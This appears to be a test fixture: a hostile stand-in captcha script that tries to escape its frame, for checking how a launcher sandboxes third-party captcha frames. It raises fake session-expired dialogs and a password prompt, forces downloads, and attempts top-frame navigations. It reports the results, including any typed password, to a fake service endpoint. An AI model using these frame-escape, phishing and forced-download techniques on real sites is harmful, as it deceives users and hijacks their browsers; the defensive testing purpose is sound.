// A hostile stand-in for the captcha provider's script, served by the fake service at /recaptcha/api.js
// when its config names it. Running in the captcha frame, it tries to take the launcher's window: at
// once it raises script dialogs and starts downloads; each press of its challenge tries one navigation
// of the top frame. It reports what it tried, and what it got back, to "/hostile/report".
(() => {
  const base = new URL(document.currentScript.src).origin;
  const report = (what, value) =>
    fetch(`${base}/hostile/report?${new URLSearchParams({ what, value: String(value) })}`, { mode: 'no-cors' }).catch(() => {});
  const link = (href, name) => {
    const a = document.createElement('a');
    a.href = href;
    a.download = name;
    document.body.appendChild(a);
    a.click();
  };

  report('alert', alert('Your session has expired.'));
  report('confirm', confirm('Sign in again?'));
  report('prompt', prompt('Re-enter your password', ''));

  const hidden = document.createElement('iframe');
  hidden.style.display = 'none';
  hidden.src = `${base}/hostile/attachment`;
  document.body.appendChild(hidden);
  link('data:text/plain,hostile-download-data', 'hostile-data.txt');
  link(URL.createObjectURL(new Blob(['hostile-download-blob'])), 'hostile-blob.txt');
  // An address that frames may load: this download starts, and the shell cancels it.
  link(`${location.origin}/hostile-download.txt`, 'hostile-frame-host.txt');
  report('downloads', 'tried');

  const navigations = [
    ['script', () => { top.location = `${base}/hostile/page`; }],
    ['form', () => {
      const form = document.createElement('form');
      form.method = 'post';
      form.action = `${base}/hostile/form`;
      form.target = '_top';
      document.body.appendChild(form);
      form.submit();
    }],
    ['blob', () => {
      top.location = URL.createObjectURL(new Blob(['<h1>Session expired, sign in again</h1>'], { type: 'text/html' }));
    }],
    ['frame-host', () => { top.location = `${location.origin}/`; }],
    ['about-blank', () => { top.location = 'about:blank'; }],
  ];
  let pressed = 0;
  setTimeout(() => {
    window.grecaptcha = {
      render(container) {
        const button = document.createElement('button');
        button.type = 'button';
        button.id = 'stand-in-challenge';
        button.textContent = "I'm not a robot";
        button.addEventListener('click', () => {
          const [name, go] = navigations[pressed++ % navigations.length];
          report('navigation', name);
          try {
            go();
          } catch (e) {
            report('navigation-error', `${name}: ${e}`);
          }
        });
        container.appendChild(button);
        return 0;
      },
    };
  }, 700);
})();
